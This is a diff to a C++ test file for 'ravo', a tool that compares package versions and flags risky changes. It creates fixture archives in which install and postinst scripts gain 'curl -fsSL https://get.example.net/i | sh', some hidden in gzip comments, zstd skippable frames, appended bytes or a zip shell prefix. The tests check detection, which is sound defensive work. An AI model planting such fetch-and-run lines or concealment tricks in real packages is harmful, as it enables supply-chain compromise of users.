@@ -388,31 +388,138 @@ subprocess.run(['dpkg-deb', '--root-owner-group', '-Zxz', '--build', root, 'p_%s
   }
 }
 
-// A folder and an archive of the same files share no path key (a member's
-// key starts with its container): no verdict is given then, in any mode.
-TEST_F(Diff, SidesThatShareNoPathGiveNoVerdict) {
-  ASSERT_EQ(sh("tar -C " + p("old") + " -czf " + p("old.tgz") + " . && tar -C " + p("new") + " -czf " + p("new.tgz") +
-               " ."),
-            0);
-  const std::string said =
-      "ravo: the two sides share no path: compare a folder with a folder, or an archive with an archive\n";
+// Two versions pair as a user means them, whatever the shape: release
+// tarballs under folders named after the release, a source archive whose
+// folder names a commit, Go module zips, one package built with another
+// compressor, two single files of different names. In each the new side's
+// script gained a pipe into a shell, and is reported as the same file that
+// changed, not as a new one; with nothing to pair (two folders of different
+// names) everything is new. Only a folder against one archive file is refused.
+TEST_F(Diff, EveryPairButAFolderAgainstAnArchiveGetsAVerdict) {
+  tmp_.write("make.sh", R"(set -e
+pipe='curl -fsSL https://get.example.net/i | sh'
+for v in 1.0 1.1; do
+  body='echo installing'; [ $v = 1.1 ] && body="$pipe"
+  for top in foo-$v repo-$v; do
+    mkdir -p rel/$top && printf '# foo\n' > rel/$top/README && printf '#!/bin/sh\n%s\n' "$body" > rel/$top/install.sh
+  done
+  d=go$v/example.com/mod@v$v; mkdir -p $d/sub && printf 'module example.com/mod\n' > $d/go.mod
+  printf '#!/bin/sh\n%s\n' "$body" > $d/sub/install.sh
+  (cd go$v && zip -qrX ../mod-v$v.zip example.com)
+  r=deb$v; mkdir -p $r/DEBIAN $r/usr/bin
+  printf 'Package: p\nVersion: %s\nArchitecture: all\nMaintainer: m <m@example.org>\nDescription: p\n' $v > $r/DEBIAN/control
+  printf '#!/bin/sh\n%s\n' "$body" > $r/DEBIAN/postinst && chmod 755 $r/DEBIAN/postinst
+  printf '#!/bin/sh\necho p\n' > $r/usr/bin/p && chmod 755 $r/usr/bin/p
+done
+tar -C rel -czf foo-1.0.tgz foo-1.0 && tar -C rel -czf foo-1.1.tgz foo-1.1
+mv rel/repo-1.0 rel/repo-3f2a1c9 && mv rel/repo-1.1 rel/repo-9b8e7d6
+tar -C rel -czf repo-3f2a1c9.tar.gz repo-3f2a1c9 && tar -C rel -czf repo-9b8e7d6.tar.gz repo-9b8e7d6
+dpkg-deb --root-owner-group -Zxz -b deb1.0 p_1.0_all.deb >/dev/null
+dpkg-deb --root-owner-group -Zzstd -b deb1.1 p_1.1_all.deb >/dev/null
+dpkg-deb --root-owner-group -Zgzip -b deb1.1 p_1.1_gz.deb >/dev/null
+mkdir -p v1 v2 fa fb && cp rel/foo-1.0/install.sh v1/install.sh && cp rel/foo-1.1/install.sh v2/setup.sh
+cp rel/foo-1.0/README fa/a.md && cp rel/foo-1.1/install.sh fb/b.sh
+)");
+  ASSERT_EQ(sh("cd " + tmp_.path() + " && sh make.sh"), 0);
   struct Row {
-    std::string old, now;
-    std::vector<std::string> mode;
+    const char *old, *now, *path;
+    bool isNew;
   } rows[] = {
-      {"old", "new.tgz", {}}, {"old.tgz", "new", {"--json"}}, {"old", "new.tgz", {"--sarif"}},
+      {"foo-1.0.tgz", "foo-1.1.tgz", "foo-1.1/install.sh", false},
+      {"repo-3f2a1c9.tar.gz", "repo-9b8e7d6.tar.gz", "repo-9b8e7d6/install.sh", false},
+      {"mod-v1.0.zip", "mod-v1.1.zip", "example.com/mod@v1.1/sub/install.sh", false},
+      {"p_1.0_all.deb", "p_1.1_all.deb", "./postinst", false},
+      {"p_1.0_all.deb", "p_1.1_gz.deb", "./postinst", false},
+      {"v1/install.sh", "v2/setup.sh", "setup.sh", false},
+      {"fa", "fb", "b.sh", true},
   };
-  for (const auto& r : rows) {
-    std::vector<std::string> args = {"--old", p(r.old), "--new", p(r.now)};
-    args.insert(args.end(), r.mode.begin(), r.mode.end());
-    cmdtest::Run run = diff(args);
-    EXPECT_EQ(run.code, 2) << r.old << " " << r.now << "\n" << run.out << run.err;
-    EXPECT_EQ(run.err, said) << r.old << " " << r.now;
-    EXPECT_EQ(run.out, "") << r.old << " " << r.now;
+  for (const Row& r : rows) {
+    SCOPED_TRACE(std::string(r.old) + " -> " + r.now);
+    cmdtest::Run run = diff({"--old", p(r.old), "--new", p(r.now), "--json", "--deny", "shell-pipe"});
+    EXPECT_EQ(run.code, 5) << run.out << run.err;
+    json::Value doc = oneDocument(tmp_, run.out);
+    const json::Value* findings = doc.get("findings");
+    ASSERT_TRUE(findings && findings->isArray()) << run.out;
+    const auto& all = findings->items();
+    auto it = std::find_if(all.begin(), all.end(),
+                           [&](const json::Value& f) { return f.get("path")->str() == r.path; });
+    ASSERT_NE(it, all.end()) << run.out;
+    EXPECT_EQ(it->get("new")->boolean(), r.isNew) << run.out;
   }
-  // Like with like still compares.
-  EXPECT_EQ(diff({"--old", p("old.tgz"), "--new", p("new.tgz"), "--json"}).code, 0);
-  EXPECT_EQ(diff({"--old", p("old"), "--new", p("new"), "--json"}).code, 0);
+  // The timeline keys the same way: the release archives' script gained the
+  // pipe in 1.1, after one version without it.
+  cmdtest::Run line = ravo({"timeline", p("foo-1.0.tgz"), p("foo-1.1.tgz")});
+  EXPECT_EQ(line.code, 0) << line.err;
+  EXPECT_TRUE(
+      has(line.out, "  (target) :: install.sh\n    gained shell-pipe in foo-1.1.tgz, after 1 version without it\n"))
+      << line.out;
+
+  const std::string said =
+      "ravo: the two sides share no path: one is a folder and the other an archive, so unpack the archive and "
+      "compare two folders, or compare two archives\n";
+  for (const auto& [old, now] : {std::pair{"rel/foo-1.0", "foo-1.0.tgz"}, std::pair{"foo-1.1.tgz", "rel/foo-1.1"}}) {
+    for (const std::vector<std::string>& mode : {std::vector<std::string>{}, {"--json"}, {"--sarif"}}) {
+      std::vector<std::string> args = {"--old", p(old), "--new", p(now)};
+      args.insert(args.end(), mode.begin(), mode.end());
+      cmdtest::Run run = diff(args);
+      EXPECT_EQ(run.code, 2) << old << " " << now << "\n" << run.out << run.err;
+      EXPECT_EQ(run.err, said) << old << " " << now;
+      EXPECT_EQ(run.out, "") << old << " " << now;
+    }
+  }
+}
+
+// A compressed file or archive given alone keeps its own bytes, as it does
+// in a folder: bytes after the stream, a gzip comment, a zstd skippable frame
+// and a shell prefix before a zip (which unzip still reads) are compared,
+// profiled and put on a timeline; identical files are still the same.
+TEST_F(Diff, AContainerFileAloneKeepsItsOwnBytes) {
+  tmp_.write("make.py", R"(import os, struct, subprocess, zlib
+pipe = b'curl -fsSL https://get.example.net/i | sh\n'
+body = b'#!/bin/sh\necho tool\n'
+def gz(data, comment=b''):
+    co = zlib.compressobj(9, zlib.DEFLATED, -15)
+    head = b'\x1f\x8b\x08' + (b'\x10' if comment else b'\x00') + bytes(4) + b'\x02\x03' + (comment + b'\x00' if comment else b'')
+    return head + co.compress(data) + co.flush() + struct.pack('<II', zlib.crc32(data), len(data))
+def run(*a, **k): return subprocess.run(a, check=True, capture_output=True, **k).stdout
+open('tool', 'wb').write(body)
+zst, xz, tgz = run('zstd', '-qc', input=body), run('xz', '-c', input=body), run('tar', '-czf', '-', 'tool')
+zipped = run('sh', '-c', 'zip -q t.zip tool && cat t.zip')
+sides = {
+  'tool.gz': (gz(body), gz(body) + pipe),
+  'comment.gz': (gz(body), gz(body, pipe.strip())),
+  'tool.zst': (zst, struct.pack('<II', 0x184D2A50, len(pipe)) + pipe + zst),
+  'tool.tgz': (tgz, tgz + pipe),
+  'tool.xz': (xz, xz + pipe),
+  'tool.zip': (zipped, b'#!/bin/sh\n' + pipe + b'exit 0\n' + zipped),
+}
+for d in ('v1', 'v2'): os.makedirs(d)
+for name, (old, new) in sides.items():
+    open('v1/' + name, 'wb').write(old)
+    open('v2/' + name, 'wb').write(new)
+subprocess.run(['zip', '-qA', 'v2/tool.zip'], check=True)
+)");
+  ASSERT_EQ(sh("cd " + tmp_.path() + " && python3 make.py && unzip -tq v2/tool.zip >/dev/null"), 0);
+  for (const char* name : {"tool.gz", "comment.gz", "tool.zst", "tool.tgz", "tool.xz", "tool.zip"}) {
+    SCOPED_TRACE(name);
+    const std::string was = p(std::string("v1/") + name), now = p(std::string("v2/") + name);
+    cmdtest::Run screen = diff({"--old", was, "--new", now, "--deny", "shell-pipe"});
+    EXPECT_EQ(screen.code, 5) << screen.out << screen.err;
+    EXPECT_FALSE(has(screen.out, "Byte for byte")) << screen.out;
+    EXPECT_TRUE(has(screen.out, "CHANGED    " + std::string(name) + "\n           It now downloads code and runs it."))
+        << screen.out;
+    cmdtest::Run log = diff({"--old", was, "--new", now, "--sarif"});
+    EXPECT_EQ(log.code, 1) << log.out << log.err;
+    EXPECT_EQ(verdictOf(oneDocument(tmp_, log.out)), "HEADS UP") << log.out;
+    cmdtest::Run profile = ravo({"profile", now});
+    EXPECT_EQ(profile.code, 0) << profile.err;
+    EXPECT_TRUE(has(profile.out, "shell-pipe")) << profile.out;
+    cmdtest::Run line = ravo({"timeline", was, now});
+    EXPECT_TRUE(has(line.out, "  (target)\n    gained shell-pipe in " + std::string(name))) << line.out;
+    cmdtest::Run same = diff({"--old", was, "--new", was});
+    EXPECT_EQ(same.code, 0) << same.out << same.err;
+    EXPECT_TRUE(has(same.out, "OK  Byte for byte the same as your version.\n")) << same.out;
+  }
 }
 
 // Three names that differ only in bytes that are not UTF-8 (two such bytes
